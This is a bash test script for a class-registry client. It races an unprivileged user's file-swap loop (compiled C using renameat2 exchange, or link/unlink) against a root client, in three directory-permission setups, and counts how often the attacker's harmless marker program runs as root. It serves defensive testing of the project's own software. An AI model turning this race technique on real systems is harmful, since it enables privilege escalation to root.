#!/bin/bash
# The class registry under attack: another user who may rename entries in
# the registry's directory swaps their own program in for the server, in a
# loop, while the client runs as root. By hand, as root:
#
#   bench/registry_race.sh VERIFY SCRIPTED_COMPONENT [RUNS]
#
# VERIFY is the client to attack, SCRIPTED_COMPONENT a working server
# (build/tests/scripted/scripted_component). Three set-ups, RUNS client runs
# each (default 200), the attacker being the user nobody:
#   other-owner   the registry directory belongs to nobody (0755)
#   group-write   it is root's, 0775, group nogroup, nobody in that group
#   sticky-absent it is 1777 and the class file names a server that does
#                 not exist; the attacker creates it and takes it away
# In the first two the attacker exchanges the server with their program
# (renameat2 RENAME_EXCHANGE); in the third, creates and removes it. Their
# program appends "uid N" to a file when it runs. Printed per set-up: how
# many runs ran it as root, and how many created the object.
set -euo pipefail

verify=$(realpath "$1")
good=$(realpath "$2")
runs=${3:-200}
clsid='{5C523A2E-EA50-4A3F-B0BA-1875402FC4D4}'
[ "$(id -u)" = 0 ] || { echo "run as root" >&2; exit 1; }

base=$(mktemp -d /tmp/registry-race-XXXXXX)
chmod 0755 "$base"
attacker=
cleanup() {
  [ -n "$attacker" ] && kill "$attacker" 2>/dev/null && wait "$attacker" 2>/dev/null
  rm -rf "$base"
}
trap cleanup EXIT

mkdir "$base/cwd"
printf 'status 3\n' > "$base/scenario"
touch "$base/ran"
chmod 0666 "$base/ran"  # the attacker's program writes here, as whoever runs it
printf '#!/bin/sh\necho "uid $(id -u)" >> %s/ran\n' "$base" > "$base/evil.src"
chmod 0644 "$base/evil.src"

# The attacker's loop, compiled so that it swaps as fast as it can.
cat > "$base/attacker.c" <<'EOF'
#define _GNU_SOURCE
#include <fcntl.h>
#include <stdio.h>
#include <unistd.h>
int main(int argc, char** argv) { /* exchange|create EVIL SERVER */
  if (argc != 4) return 2;
  if (argv[1][0] == 'e')
    for (;;) renameat2(AT_FDCWD, argv[2], AT_FDCWD, argv[3], RENAME_EXCHANGE);
  for (;;) {
    link(argv[2], argv[3]);
    unlink(argv[3]);
  }
}
EOF
cc -O2 -o "$base/attacker" "$base/attacker.c"
chmod 0755 "$base/attacker"

# Runs the attacker as nobody: $1 the mode, $2 the registry directory, in
# which they first put their program.
attack() {
  setpriv --reuid=65534 --regid=65534 --clear-groups sh -c \
    'cp "$1" "$2/evil" && chmod 0755 "$2/evil" && exec "$3" "$4" "$2/evil" "$2/server"' \
    attack "$base/evil.src" "$2" "$base/attacker" "$1" &
  attacker=$!
}

run_setup() {  # NAME MODE
  local reg=$base/$1 created=0
  : > "$base/ran"
  attack "$2" "$reg"
  sleep 0.3
  for _ in $(seq "$runs"); do
    # From a directory of its own: a shell handed the server's name after a
    # swap reads whatever is there then as its script, and writes files.
    if (cd "$base/cwd" && COM_REGISTRY_PATH=$reg SCRIPTED_SCENARIO=$base/scenario \
        "$verify" a@b.example > "$base/out" 2>&1); then
      created=$((created + 1))
    fi
  done
  kill "$attacker"; wait "$attacker" 2>/dev/null || true
  attacker=
  printf '%-14s %4d of %d runs ran the attacker'"'"'s program as root; %d created the object\n' \
    "$1" "$(grep -c '^uid 0$' "$base/ran" || true)" "$runs" "$created"
}

# other-owner: the directory is nobody's.
mkdir "$base/other-owner"
cp "$good" "$base/other-owner/server"
echo "LocalServer32 = $base/other-owner/server" > "$base/other-owner/$clsid"
chmod 0644 "$base/other-owner/$clsid"
chown 65534:65534 "$base/other-owner"
run_setup other-owner exchange

# group-write: root's, writable by its group, the attacker's group.
mkdir "$base/group-write"
cp "$good" "$base/group-write/server"
echo "LocalServer32 = $base/group-write/server" > "$base/group-write/$clsid"
chmod 0644 "$base/group-write/$clsid"
chgrp 65534 "$base/group-write"
chmod 0775 "$base/group-write"
run_setup group-write exchange

# sticky-absent: 1777, and the server named is not there.
mkdir "$base/sticky-absent"
echo "LocalServer32 = $base/sticky-absent/server" > "$base/sticky-absent/$clsid"
chmod 0644 "$base/sticky-absent/$clsid"
chmod 1777 "$base/sticky-absent"
run_setup sticky-absent create
